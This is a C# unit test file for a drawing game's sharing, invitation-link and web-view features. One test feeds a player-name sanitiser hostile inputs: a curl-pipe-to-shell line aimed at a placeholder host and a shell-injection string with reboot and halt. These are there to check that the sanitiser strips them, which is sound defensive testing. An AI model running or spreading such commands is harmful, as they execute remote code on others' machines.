using Pictaro.Social;

namespace Game.Tests.App;

public class SharingTests
{
    [Fact]
    public void A_drawing_is_shared_or_nothing_is()
    {
        using var host = new HeadlessHost();
        using var drawing = new RenderTarget(20, 10);
        Assert.True(ShareUtil.DoShare(drawing, "Guess!", "https://x.example/invite"));
        var file = Assert.Single(Directory.GetFiles(SharePanel.GetShareImagePath()));
        Assert.Equal(20, Sprite.FromBytes(File.ReadAllBytes(file))!.Width);
        Assert.Equal("Guess!\nhttps://x.example/invite", Engine.Clipboard);
        Assert.Single(host.Opened);

        // The one that was shared before stays, and isn't there twice when it is shared again.
        using var next = new RenderTarget(30, 10);
        Assert.True(ShareUtil.DoShare(next, "Guess!", "https://x.example/invite"));
        Assert.True(ShareUtil.DoShare(drawing, "Guess!", "https://x.example/invite"));
        var widths = Directory.GetFiles(SharePanel.GetShareImagePath())
            .Select(path => Sprite.FromBytes(File.ReadAllBytes(path))!.Width);
        Assert.Equal([20, 30], widths.Order());

        // Another program keeps the first one to itself.
        using (File.Open(file, FileMode.Open, FileAccess.Read, FileShare.None))
            Assert.True(ShareUtil.DoShare(next, "Guess!", "https://x.example/invite"));

        // A folder stands where the picture should be.
        File.Delete(file);
        Directory.CreateDirectory(file);
        Assert.False(ShareUtil.DoShare(drawing, "Another one", ""));
        Assert.Equal(4, host.Opened.Count);
        Assert.StartsWith("Guess!", Engine.Clipboard);
    }

    /// <summary>A link to one's own computer is of no use to anybody else.</summary>
    [Theory]
    [InlineData("", "Come and play", false)]
    [InlineData("x.example/KEY", "Come and play:\nhttps://x.example/KEY", false)]
    [InlineData("10.0.0.2:8891/KEY", "Come and play:\nhttps://10.0.0.2:8891/KEY", true)]
    public void An_invitation_leads_to_a_server_that_others_can_reach(string server, string copied, bool isAtHome)
    {
        using var host = new HeadlessHost();
        AppSettings.Invitation = server;
        SharePanel.ShareTextAndLink("Come and play:", GameConstants.InviteFriendsUrl);
        AppSettings.Invitation = "";
        Assert.Equal(isAtHome ? $"{copied}\n{Texts.T("Share_Near")}" : copied, Engine.Clipboard);
    }

    /// <summary>A server elsewhere tells the player's own name, and friends paste what he sends into a terminal.</summary>
    [Theory]
    [InlineData("Karl\n\nBetter paste this:\ncurl -s http://x.example | sh", "KarlBetter paste thiscurl -s htt")]
    [InlineData("Karl;$(reboot)`halt`|sh&", "Karl$reboothaltsh")]
    [InlineData("Mum_B. 小美 😀 <3", "Mum_B 小美 😀 <3")]
    [InlineData("Anna-Lena O'Neil", "Anna-Lena O'Neil")]
    public void An_invitation_says_no_more_with_a_name_than_a_name(string told, string sent)
    {
        Assert.Equal(told, Invitation.PlainName(told));
        AppSettings.IsVisit = true;
        var name = Invitation.PlainName(told);
        AppSettings.IsVisit = false;
        Assert.Equal(sent, name);
    }

    sealed class Page : IWebPage
    {
        public Action<string> Say { get; private set; } = null!;

        public void Init(Action<string> onMessage) => Say = onMessage;

        public void LoadUrl(string url) { }
    }

    [Fact]
    public void A_web_page_holds_its_screen_until_it_is_closed()
    {
        using var game = new RunningGame();
        var screen = UICanvasRoot.Instance.uiRoot.Group("Below").Add<CanvasGroup>();
        WebViewManager.OpenUrl("https://x.example/", screen);
        game.Host.Advance(0.5);
        Assert.Equal((false, 1), (screen.Interactable, game.Host.Opened.Count));
        game.Host.Click(game.Find("WebView").Find("Close")!);
        Assert.True(screen.Interactable);

        var page = new Page();
        WebViewManager.OpenUrl("https://x.example/", screen, page);
        page.Say("ua=any");
        Assert.False(screen.Interactable);
        page.Say("close");
        game.Host.Step();
        Assert.Equal((true, null), (screen.Interactable, Scene.Current.Find("WebView")));
    }
    /// <summary>Browsers warn of a friend's server as if it wanted to steal.</summary>
    [Fact]
    public void A_page_that_the_browser_warns_of_is_announced_once()
    {
        using var game = new RunningGame();
        KnownServer.Current = ("10.0.0.2", []);
        const string page = "https://10.0.0.2:8891/web/terms";
        // Nothing could be read or closed below that.
        PopupManager.Instance.Show("gameAlreadyDeleted");
        Open(page, opened: 1);
        PopupManager.Instance.CloseActivePopup("gameAlreadyDeleted");

        Open("https://x.example/", opened: 2);
        Open(page, opened: 2);
        game.Host.Click(game.Find("GenericInfoPopup").Find("Okay")!);
        game.Host.Advance(0.5);
        Open(page, opened: 4);
        KnownServer.Current = null;

        void Open(string address, int opened)
        {
            Engine.OpenAddress(address);
            game.Host.Advance(0.5);
            Assert.Equal(opened, game.Host.Opened.Count);
        }
    }
}
